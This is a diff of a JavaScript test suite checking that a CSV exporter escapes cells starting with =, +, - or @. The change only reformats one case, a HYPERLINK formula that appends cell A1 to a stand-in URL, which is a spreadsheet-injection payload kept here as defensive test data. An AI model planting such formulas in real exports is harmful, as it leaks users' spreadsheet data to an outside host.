@@ -20,7 +20,11 @@ describe('CSV', () => {
   });
 
   it.each([
-    ['a link formula', '=HYPERLINK("http://x.example/?"&A1,"Ver")', `"'=HYPERLINK(""http://x.example/?""&A1,""Ver"")"`],
+    [
+      'a link formula',
+      '=HYPERLINK("http://x.example/?"&A1,"Ver")',
+      `"'=HYPERLINK(""http://x.example/?""&A1,""Ver"")"`,
+    ],
     ['a plus', '+52 55', "'+52 55"],
     ['a minus that is no number', '-1+1', "'-1+1"],
     ['an at sign', '@SUM(A1)', "'@SUM(A1)"],
